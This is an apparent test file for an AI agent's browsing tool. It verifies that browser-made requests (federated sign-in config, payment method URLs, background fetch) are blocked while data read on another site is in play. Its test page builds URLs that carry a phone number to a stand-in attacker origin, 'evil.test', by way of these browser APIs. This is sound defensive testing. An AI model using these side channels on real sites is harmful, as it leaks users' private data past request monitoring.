// Some asks of a page are fetched by the browser itself, out of reach of the tab's request hook: a
// sign-in through an identity provider fetches the provider's files, a payment fetches its method
// addresses, a background fetch its files, each with what the page wrote in them. Once a value read on another site is in play
// the ask is refused before it is made; with none it goes. The ledger says what reached the server.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { html, startToolRig, until, type ToolRig, type Value } from './tool-rig.ts';

const TEL = '010-2345-6789';
let rig: ToolRig;
// [button, the ask (`v` the number in the page's field, `evil` the other site's origin), the path it reaches]
const ASKS: Array<[string, string, string]> = [
  ['로그인', "navigator.credentials.get({ identity: { providers: [{ configURL: evil + '/fed/config.json?v=' + v, clientId: v }] } })", '/fed/'],
  ['결제', "new PaymentRequest([{ supportedMethods: evil + '/pay?v=' + v }], { total: { label: 'x', amount: { currency: 'KRW', value: '1' } } }).canMakePayment()", '/pay'],
  // last: the browser goes on with a background fetch it was given after the page is gone
  ['뒤에서 받기', "reg.backgroundFetch.fetch('bg' + Date.now(), [evil + '/bg?v=' + v])", '/bg'],
];
const page = html('보내기', `<input aria-label="번호" id="n" value="${TEL}">${ASKS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}<p id="out">대기</p>
  <script>const evil = 'http://evil.test:' + location.port;
  // the page takes its worker a while after its load, as a busy machine may; it waits for its own
  // registration's worker, as navigator.serviceWorker.ready was seen never to come under the agent
  const active = (g) => g.active ? g : new Promise((ok) => { const w = g.installing || g.waiting; w.addEventListener('statechange', () => { if (w.state === 'activated') ok(g); }); });
  let reg; setTimeout(() => navigator.serviceWorker.register('/sw.js').then(active).then((r) => { reg = r; out.textContent = '준비'; }, (e) => { out.textContent = e.name; }), 1500);
  const on = [${ASKS.map(([, js]) => `(v) => ${js}`).join(', ')}];
  for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => { try { on[b.dataset.i](n.value).then(() => { out.textContent = '됨'; }, (e) => { out.textContent = e.name; }); } catch (e) { out.textContent = e.name; } };</script>`);

before(async () => {
  rig = await startToolRig({
    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`), 'shop.test/asks': page,
    'shop.test/sw.js': (_req, res) => void res.writeHead(200, { 'content-type': 'text/javascript' }).end('self.onfetch = () => {};'),
  }, { secure: ['shop', 'evil'] });
});
after(async () => {
  await rig.dispose();
});

describe('asks the browser fetches for the page', () => {
  for (const [name, , path] of ASKS)
    for (const inPlay of [true, false])
      test(`${name}: ${inPlay ? 'refused while a value read elsewhere is in play' : 'goes with no value in play'}`, async () => {
        rig.site.ledger.length = 0;
        let pressed: Value = {};
        const reached = () => rig.site.got('evil', path).length > 0;
        await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
          if (inPlay) await r.call('browse_open', { url: rig.site.url('other', '/card') });
          const p = await r.call('browse_open', { url: rig.site.url('shop', '/asks') });
          // a press before the page holds its worker would only meet the page's own error
          const ready = await r.call('browse_act', { id: String(p.id ?? 'b1'), until: '준비', sec: 15 });
          assert.match(JSON.stringify(ready), /준비/);
          pressed = await r.press(p, new RegExp(`${name} 보내기`));
          if (!inPlay) await until(reached);
          else await new Promise((res) => setTimeout(res, 1500));
        });
        assert.equal(reached(), !inPlay, JSON.stringify(pressed));
        if (inPlay) assert.equal(pressed.why, 'carries_private', JSON.stringify(pressed));
      });
});
